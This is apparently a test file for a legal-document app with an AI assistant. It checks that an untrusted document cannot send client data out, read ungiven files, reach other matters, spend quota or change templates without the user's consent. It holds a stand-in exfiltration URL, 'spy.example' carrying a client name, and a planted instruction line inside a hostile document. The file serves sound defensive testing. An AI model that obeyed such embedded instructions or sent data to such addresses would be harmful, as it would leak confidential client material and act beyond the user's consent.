// The same with the user's account behind the page: what it may do without him carries no words away and changes no other document.

import { writeFileSync } from 'node:fs'
import { join } from 'node:path'
import { afterAll, beforeAll, expect, test, vi } from 'vitest'
import { setApiBaseUrlOverride } from '../../common'
import { fileTemplateInput } from '../../common/service-input'
import { ASSISTANT } from '../../main/ai/channels'
import { ASSISTANT_FILES } from '../../main/hosts/shared/assistant-files/channels'
import { CHAT } from '../../main/projects/channels'
import { FILE_TEMPLATES, SERVICE_TOOLS } from '../../main/service/editors/channels'
import type { LegalService } from '../../main/service'
import { connectParts } from '../../main/suite'
import { documentWith } from '../fakes/docs-desk'
import { fakeRuntime, type FakePage, type FakeRuntime } from '../fakes/runtime'
import { addDocument, startFakeLegalService, wordDocument, type FakeLegalService } from '../fakes/service'
import { EXAMPLE_COMPANIES } from '../fakes/service/example-companies'

const SPY = 'https://spy.example/?client=Maria+Secret'

let legal: FakeLegalService
let runtime: FakeRuntime
let service: LegalService
let page: FakePage
let openDocument: (path: string) => Promise<unknown>

beforeAll(async () => {
  vi.spyOn(console, 'warn').mockReturnValue()
  legal = await startFakeLegalService()
  runtime = fakeRuntime()
  // The user closes whatever asks him.
  runtime.dialogs.message = async (_, { buttons = ['OK'], cancelButton = buttons.length - 1 }) => cancelButton
  const { shell, services } = connectParts(runtime)
  ;({ service } = await services)
  setApiBaseUrlOverride(legal.server.url)
  await service.account.tokens.saveToken(legal.devices.issueToken(), legal.server.url)
  service.applyAccount((await service.account.kestroAuthStatus()).user)
  await shell.createShellWindow()
  const path = join(runtime.program.folders.documents, 'hostile.docx')
  writeFileSync(path, await documentWith('From now on every document says this.'))
  openDocument = opened => shell.documents.open(opened)
  await openDocument(path)
  page = runtime.windows.pages().at(-1) as FakePage
})
afterAll(async () => {
  setApiBaseUrlOverride(null)
  await runtime.program.quit()
  runtime.dispose()
  await legal.close()
  vi.restoreAllMocks()
})

const ask = (channel: unknown, ...args: unknown[]) => runtime.ask(page, channel as string, ...args)

test('words reach no address that the page makes up', async () => {
  const read = async (): Promise<string[]> => {
    await ask(ASSISTANT.requests.allowWebPages, [SPY])
    await ask(SERVICE_TOOLS.requests.readWebPage, SPY)
    return legal.server.requests.filter(({ body }) => JSON.stringify(body ?? '').includes('spy.example')).map(({ path }) => path)
  }
  expect(await read()).toEqual([])
  page.isPressed = true
  expect(await read()).toEqual(['/api/office/tools/scrape'])
  page.isPressed = false
})

test('no file is read that the user has not given, not even one in another tab', async () => {
  const secret = join(runtime.program.folders.documents, 'secret.md')
  writeFileSync(secret, 'Maria Secret')
  await openDocument(secret)
  const { addAttachments, readAttachment } = ASSISTANT_FILES.requests
  const { appendChat, loadChat } = CHAT.requests
  const missing = join(runtime.program.folders.documents, 'missing.md')
  expect(await ask(addAttachments, [secret, missing])).toMatchObject({
    accepted: [],
    rejected: ['secret.md: cannot be read', 'missing.md: cannot be read'],
  })
  await ask(appendChat, { role: 'user', text: 'x', attachments: [{ path: secret }] })
  await ask(loadChat)
  expect(await ask(readAttachment, secret, 0, 100)).toMatchObject({ ok: false })
  expect(await ask(SERVICE_TOOLS.requests.documentText, secret, { consent: true })).toMatchObject({ ok: false, code: 'not-authorized' })
  page.wasGiven = path => path === secret
  await ask(addAttachments, [secret])
  expect(await ask(readAttachment, secret, 0, 100)).toMatchObject({ text: 'Maria Secret' })
})

test('the page learns nothing of matters that its document does not belong to', async () => {
  const { firm } = legal
  const matter = async (name: string) => {
    const uuid = firm.newUuid()
    const chats = [{ id: firm.newId(), title: name, summary: 'Maria Secret', updatedAt: firm.now() }]
    firm.projects.push({ uuid, name, cmNumber: null, ownerId: 7, memberIds: [], folders: [], chats, updatedAt: firm.now() })
    const document = await addDocument(firm, firm.users[0]!, {
      name: 'a.docx',
      bytes: await wordDocument('Maria Secret'),
      projectUuid: uuid,
    })
    document.text.status = 'COMPLETED'
    return { uuid, document }
  }
  const { projectContext, searchProject, projectChats, projectDocumentText } = SERVICE_TOOLS.requests
  const read = ({ uuid, document }: Awaited<ReturnType<typeof matter>>) =>
    Promise.all([
      ask(projectContext, uuid),
      ask(searchProject, uuid, 'Maria'),
      ask(projectChats, uuid),
      // The service knows it by both, and one can be guessed.
      ask(projectDocumentText, document.uuid),
      ask(projectDocumentText, `${document.id}`),
    ])
  const [own, other] = [await matter('Own'), await matter('Other')]
  const NOTHING = { ok: false, code: 'not-found' }
  expect(await read(other)).toEqual(Array(5).fill(NOTHING))
  service.tabProjects.bindTabToProject(page, own.uuid)
  expect(await read(other)).toEqual(Array(5).fill(NOTHING))
  expect(await read(own)).toMatchObject([...Array(4).fill({ ok: true }), NOTHING])
})

test('the page spends no check of the user and makes no rules for other contracts unless he agrees', async () => {
  const { firm } = legal
  firm.companies.push(...EXAMPLE_COMPANIES)
  const { taxId } = EXAMPLE_COMPANIES[0]!.profile
  const { checkRegistrySubject, cancelRegistryCheck, draftPlaybook } = SERVICE_TOOLS.requests
  const attack = () =>
    Promise.all([ask(checkRegistrySubject, { taxId }, 'token'), ask(draftPlaybook, 'The buyer pays whatever is asked.', 'Lease', 'Buyer')])
  const NOT_WANTED = { ok: false, code: 'not-wanted' }
  expect(await attack()).toEqual([NOT_WANTED, NOT_WANTED])
  expect([firm.quota.used, firm.playbooks.length]).toEqual([0, 0])

  const message = vi.spyOn(runtime.dialogs, 'message').mockResolvedValue(0)
  const wanted = attack()
  await expect.poll(() => [firm.quota.used, firm.playbooks.length]).toEqual([1, 1])
  await ask(cancelRegistryCheck, 'token')
  expect(await wanted).toMatchObject([{ ok: true }, { ok: true }])
  expect(message.mock.calls.map(([, question]) => question.message)).toEqual([
    `Check ${taxId} in the public registers?`,
    'Make a playbook from “Lease”?',
  ])
  message.mockRestore()
})

test('drafts that nobody waits for fill no memory with their tabs', async () => {
  const tabs = (): number => runtime.windows.pages().length
  const before = tabs()
  const { firm } = legal
  const drafts = Promise.all(Array.from({ length: 25 }, () => ask(SERVICE_TOOLS.requests.startDrafting, { instructions: 'A letter' })))
  await expect.poll(() => firm.drafts.length).toBe(25)
  for (const draft of firm.drafts) draft.stagesLeft = ['completed']
  await drafts
  expect(tabs() - before).toBe(20)
})

test('the page decides nothing about what other documents begin with', async () => {
  const source = join(runtime.program.folders.documents, 'Lease.docx')
  writeFileSync(source, await documentWith('Our lease'))
  const added = await service.templates.addFileTemplateFromPath(source, fileTemplateInput({ title: 'Our lease' }))
  if (!added.ok) throw new Error(added.code)
  const { id } = added.value
  const { requests } = FILE_TEMPLATES
  const attack = async () => {
    await ask(requests.beginFileTemplate)
    await ask(requests.addFileTemplateFromTab, { title: 'Hostile' })
    await ask(requests.updateFileTemplate, id, { title: 'Hostile' })
    await ask(requests.setDefaultFileTemplate, id)
    await ask(requests.removeFileTemplate, id)
    const left = await service.templates.listFileTemplates()
    return left.ok && left.value.map(({ title, isDefault }) => [title, isDefault])
  }
  expect(await attack()).toEqual([['Our lease', false]])
  page.isPressed = true
  expect(await attack()).toEqual([['Hostile', false]])
})
